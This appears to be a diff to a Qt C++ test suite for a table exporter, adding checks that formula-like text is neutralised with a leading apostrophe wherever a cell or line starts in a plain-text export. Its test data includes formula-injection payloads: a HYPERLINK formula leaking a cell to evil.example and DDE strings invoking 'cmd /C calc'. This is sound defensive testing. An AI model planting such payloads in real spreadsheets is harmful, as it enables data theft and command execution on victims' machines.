@@ -229,6 +229,8 @@ private slots:
     void onlyChosenColumns();
     void formulaTextsAreInert_data();
     void formulaTextsAreInert();
+    void textFileCellStartsAreInert_data();
+    void textFileCellStartsAreInert();
     void xlsxKeepsFormulaTextsAsStrings();
     void unwritableTargetFails_data();
     void unwritableTargetFails();
@@ -474,6 +476,8 @@ struct FormulaText
     const char *name;
     QString text;
     QString inert;
+    // In a text file, where a tab or a CR starts a cell or a line of its own; empty: inert.
+    QString plain = QString();
 };
 
 QList<FormulaText> formulaTexts()
@@ -485,8 +489,8 @@ QList<FormulaText> formulaTexts()
         {"at", QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
         {"hyperlink", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")"),
          QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")")},
-        {"tab", QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
-        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
+        {"tab", QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1"), QStringLiteral("'\t'=1+1")},
+        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1"), QStringLiteral("'\r'=1+1")},
         {"a plate", QStringLiteral("WX 12345"), QStringLiteral("WX 12345")},
         {"an equals sign inside", QStringLiteral("Gross = 12 t"), QStringLiteral("Gross = 12 t")},
         {"already an apostrophe", QStringLiteral("'=1"), QStringLiteral("'=1")},
@@ -547,9 +551,62 @@ void TestTableExport::formulaTextsAreInert()
         const QStringList lines = text.split(u'\n', Qt::SkipEmptyParts);
         QCOMPARE(lines.size(), texts.size() + 1);
         QCOMPARE(lines.at(0), QStringLiteral("'=Remark") + separator + QStringLiteral("Net"));
-        for (int r = 0; r < texts.size(); ++r)
-            QCOMPARE(lines.at(r + 1), texts.at(r).inert + separator + QStringLiteral("-3.25"));
+        for (int r = 0; r < texts.size(); ++r) {
+            const QString plain = texts.at(r).plain.isEmpty() ? texts.at(r).inert : texts.at(r).plain;
+            QCOMPARE(lines.at(r + 1), plain + separator + QStringLiteral("-3.25"));
+        }
     }
+}
+
+void TestTableExport::textFileCellStartsAreInert_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QChar>("separator");
+    QTest::addColumn<QByteArray>("line"); // the row as the file holds it, the number after it
+    QTest::addRow("formula after the separator")
+        << "Dry;=cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry;'=cmd|' /C calc'!A0;-3.25\n");
+    QTest::addRow("formula after the comma separator")
+        << "Dry,+SUM(1+1)" << QChar(u',') << QByteArray("Dry,'+SUM(1+1),-3.25\n");
+    QTest::addRow("the other separator is no cell start") << "Dry,=1" << QChar(u';') << QByteArray("Dry,=1;-3.25\n");
+    QTest::addRow("formula after a tab") << "Dry\t@SUM(1+1)" << QChar(u';') << QByteArray("Dry\t'@SUM(1+1);-3.25\n");
+    QTest::addRow("formula after a carriage return") << "Dry\r=1+1" << QChar(u';') << QByteArray("Dry\r'=1+1;-3.25\n");
+    QTest::addRow("formula after a line feed")
+        << "Dry\n-2+3+cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry '-2+3+cmd|' /C calc'!A0;-3.25\n");
+    QTest::addRow("every start of several") << "=a;=b\t=c" << QChar(u';') << QByteArray("'=a;'=b\t'=c;-3.25\n");
+    QTest::addRow("separators in a row") << "a;;=b" << QChar(u';') << QByteArray("a;;'=b;-3.25\n");
+    QTest::addRow("a signed number after the separator")
+        << "Dry;-12.50" << QChar(u';') << QByteArray("Dry;-12.50;-3.25\n");
+    QTest::addRow("a signed number after a tab") << "Dry\t+3,5" << QChar(u';') << QByteArray("Dry\t+3,5;-3.25\n");
+    QTest::addRow("a minus alone after the separator") << "Dry;-" << QChar(u';') << QByteArray("Dry;'-;-3.25\n");
+    QTest::addRow("an equals sign inside") << "Gross = 12 t" << QChar(u';') << QByteArray("Gross = 12 t;-3.25\n");
+    QTest::addRow("letters outside ASCII") << "Łódź;=1" << QChar(u';') << QByteArray("Łódź;'=1;-3.25\n");
+}
+
+// A text file has no quotes: a reader starts a cell after the separator or a tab and a
+// line after a CR or LF, so each such start is made inert as a cell's start is; numbers
+// stay numbers.
+void TestTableExport::textFileCellStartsAreInert()
+{
+    QFETCH(QString, text);
+    QFETCH(QChar, separator);
+    QFETCH(QByteArray, line);
+    QTemporaryDir dir;
+    QStandardItemModel model(0, 2);
+    model.setHorizontalHeaderLabels({QStringLiteral("Remark;=1"), QStringLiteral("Net")});
+    auto *cell = new QStandardItem;
+    cell->setData(text, Qt::DisplayRole);
+    auto *number = new QStandardItem;
+    number->setData(-3.25, Qt::DisplayRole);
+    model.appendRow({cell, number});
+    const QString path = dir.filePath(QStringLiteral("list.txt"));
+    TableExporter::Options options;
+    options.separator = separator;
+    QString error;
+    QVERIFY2(TableExporter::exportModel(model, path, options, &error), qPrintable(error));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QByteArray header = separator == u';' ? QByteArray("Remark;'=1;Net\n") : QByteArray("Remark;=1,Net\n");
+    QCOMPARE(file.readAll(), header + line);
 }
 
 // A spreadsheet stores such texts as strings, never as formulas: they stay as typed.
